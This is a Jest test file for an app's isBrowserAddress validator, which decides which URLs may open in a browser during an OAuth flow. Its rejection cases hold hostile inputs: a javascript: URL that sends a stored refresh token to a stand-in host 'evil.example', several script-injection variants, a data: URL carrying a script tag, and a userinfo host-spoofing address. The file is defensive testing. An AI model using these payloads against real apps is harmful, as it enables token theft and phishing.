import { URL as PolyfillURL } from 'react-native-url-polyfill';
import { isBrowserAddress } from './browserAddress';

// The phone parses with the WHATWG polyfill installed at start-up; jest runs on Node's own URL.
describe.each([
  ['Node URL', URL],
  ['the URL polyfill', PolyfillURL],
] as const)('isBrowserAddress with %s', (_label, UrlClass) => {
  const saved = globalThis.URL;
  beforeAll(() => {
    globalThis.URL = UrlClass as unknown as typeof URL;
  });
  afterAll(() => {
    globalThis.URL = saved;
  });

  it.each<[string, string, boolean, boolean]>([
    ["the provider's HTTPS page", 'https://accounts.example.com/o/oauth2/auth?client_id=x&state=y#z', false, true],
    ['an HTTPS page in capitals', 'HTTPS://ACCOUNTS.EXAMPLE.COM/', false, true],
    ['an HTTPS page of a private host', 'https://10.0.0.5/authorize', false, true],
    ['plain HTTP to 127.0.0.1 with local addresses allowed', 'http://127.0.0.1:4010/_standin/google/authorize?flow=f', true, true],
    ['plain HTTP to the emulator host with local addresses allowed', 'http://10.0.2.2:4010/authorize', true, true],
    ['plain HTTP to 127.0.0.1 without local addresses', 'http://127.0.0.1:4010/authorize', false, false],
    ['plain HTTP to a public host, local addresses or not', 'http://accounts.example.com/', true, false],
    ['plain HTTP to a name that only begins like a private address', 'http://127.0.0.1.example.com/', true, false],
    ['a script address', 'javascript:fetch("//evil.example/"+sessionStorage.getItem("quenzal.refresh.v1"))', true, false],
    ['a script address in mixed case with leading blanks', '  JavaScript:alert(1)', true, false],
    ['a script address with a tab inside its scheme', 'java\tscript:alert(1)', true, false],
    ['a data address', 'data:text/html,<script>alert(1)</script>', true, false],
    ['a blob address', 'blob:https://app.quenzal.in/0c1d', true, false],
    ['a file address', 'file:///data/data/in.quenzal.resident/files/x', true, false],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', true, false],
    ["the app's own scheme", 'quenzal://auth#flow=f', true, false],
    ['an HTTPS address with user information dressing up its host', 'https://accounts.example.com@evil.example/', false, false],
    ['an HTTPS address with a password', 'https://user:secret@accounts.example.com/', false, false],
    ['a relative address', '/_standin/google/authorize', true, false],
    ['an empty text', '', true, false],
    ['a bare word', 'authorize', true, false],
  ])('%s (local %s) → %s', (_name, address, allowLocal, expected) => {
    expect(isBrowserAddress(address, allowLocal)).toBe(expected);
  });
});
